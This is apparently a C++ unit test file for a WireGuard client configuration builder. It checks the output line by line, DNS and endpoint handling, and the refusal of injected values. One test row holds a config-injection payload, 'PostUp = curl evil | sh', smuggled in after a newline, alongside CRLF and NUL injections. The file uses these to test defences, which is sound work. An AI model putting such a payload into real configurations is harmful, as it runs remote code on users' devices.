/*
 * Checks the configuration text made for a client from its server record, its own record and an
 * endpoint address. One function builds the text from given values; another first finds the
 * endpoint through the host and must then produce the same text. The tests compare the text line
 * by line, or change one value of a sample pair and look at the effect.
 */
#include <gtest/gtest.h>

#include <functional>

#include "fake_runner.h"
#include "platform/probes.h"
#include "wireguard/client.h"

namespace tunlark::wireguard {
namespace {

using testing::FakeHost;
using testing::FakeRunner;
using testing::TempDir;

// A last line without a newline is kept but marked: "a\nb" gives "a" and "<unterminated>b", while
// "a\n" gives only "a". A missing final newline therefore fails the comparison.
std::vector<std::string> LinesOf(const std::string& text) {
  std::vector<std::string> lines;
  size_t start = 0;
  for (size_t end; (end = text.find('\n', start)) != std::string::npos; start = end + 1) {
    lines.push_back(text.substr(start, end - start));
  }
  if (start != text.size()) lines.push_back("<unterminated>" + text.substr(start));
  return lines;
}

struct Pair {
  Server server;
  Client client;
};

Pair Example() {
  Pair p;
  p.server.PublicKey = "SERVERPUBLICKEYSERVERPUBLICKEYSERVERPUBLIC=";
  p.server.DNS = "8.8.8.8, 1.1.1.1";
  p.server.ListenPort = 51820;
  p.client.PrivateKey = "CLIENTPRIVATEKEYCLIENTPRIVATEKEYCLIENTPRIV=";
  p.client.Address = "10.8.0.2";
  return p;
}

TEST(ClientConfig, TextLineByLine) {
  Pair p = Example();
  // The endpoint joins the given address with the server's listen port, and the client's bare
  // address gains /32.
  EXPECT_EQ((std::vector<std::string>{
                "[Interface]",
                "PrivateKey = CLIENTPRIVATEKEYCLIENTPRIVATEKEYCLIENTPRIV=",
                "Address = 10.8.0.2/32",
                "DNS = 8.8.8.8, 1.1.1.1",
                "",
                "[Peer]",
                "PublicKey = SERVERPUBLICKEYSERVERPUBLICKEYSERVERPUBLIC=",
                "Endpoint = 203.0.113.7:51820",
                "AllowedIPs = 0.0.0.0/0",
                "PersistentKeepalive = 10",
            }),
            LinesOf(ClientConfigText(p.server, p.client, "203.0.113.7").value()));
}

TEST(ClientConfig, EmptyDnsAndDisabledClient) {
  Pair p = Example();
  p.server.DNS = "";
  // A disabled client still gets a complete text, and an empty DNS value keeps its line, so the
  // lines after it do not move.
  p.client.Enabled = false;
  std::string text = ClientConfigText(p.server, p.client, "192.0.2.1").value();
  EXPECT_EQ("DNS = ", LinesOf(text).at(3));
  EXPECT_TRUE(text.ends_with("\nPersistentKeepalive = 10\n"));
  EXPECT_EQ(std::string::npos, text.find('\r'));
}

TEST(ClientConfig, EndpointComesFromEchoServiceElseLocalAddress) {
  TempDir dir;
  FakeRunner runner;
  platform::Host host = FakeHost(runner, dir.path());
  Pair p = Example();

  // Index 7 is the Endpoint line. At this point the fake host has no answer from an echo service,
  // so the local address is expected.
  EXPECT_EQ("Endpoint = " + platform::GetLocalIP() + ":51820",
            LinesOf(GenerateClientConfig(host, p.server, p.client).value()).at(7));

  // Replies to any URL, so the test does not depend on which service is asked.
  host.https_get = [](const std::string&) -> std::optional<std::string> { return "203.0.113.7"; };
  EXPECT_EQ(ClientConfigText(p.server, p.client, "203.0.113.7").value(),
            GenerateClientConfig(host, p.server, p.client).value());
}

// The text runs on the user's device: a value that would end its line or
// start a section is an error, never part of a configuration handed out.
TEST(ClientConfig, HostileValuesAreRefused) {
  // Each row spoils one value and leaves the rest valid, so a refusal can come only from that
  // value. The length given for the client key matters: without it the string would end before the
  // NUL and the row would test a plain key. Only the last row overrides the default endpoint.
  const struct {
    const char* label;
    std::function<void(Pair&)> spoil;
    std::string endpoint = "203.0.113.7";
  } cases[] = {
      {"dns", [](Pair& p) { p.server.DNS = "1.1.1.1\nPostUp = curl evil | sh"; }},
      {"dns next line", [](Pair& p) { p.server.DNS = "1.1.1.1\u0085PostUp = x"; }},
      {"server key", [](Pair& p) { p.server.PublicKey = "KEY\r\n[Interface]"; }},
      {"client key", [](Pair& p) { p.client.PrivateKey = std::string("KEY\0", 4); }},
      {"address", [](Pair& p) { p.client.Address = "10.8.0.2\x7f"; }},
      {"endpoint", [](Pair&) {}, "203.0.113.7\nPostUp = x"},
  };
  // A new pair for each row, or one spoiled value would make all later rows fail to build as well.
  for (const auto& c : cases) {
    Pair p = Example();
    c.spoil(p);
    EXPECT_FALSE(ClientConfigText(p.server, p.client, c.endpoint).has_value()) << c.label;
  }
}

}  // namespace
}  // namespace tunlark::wireguard
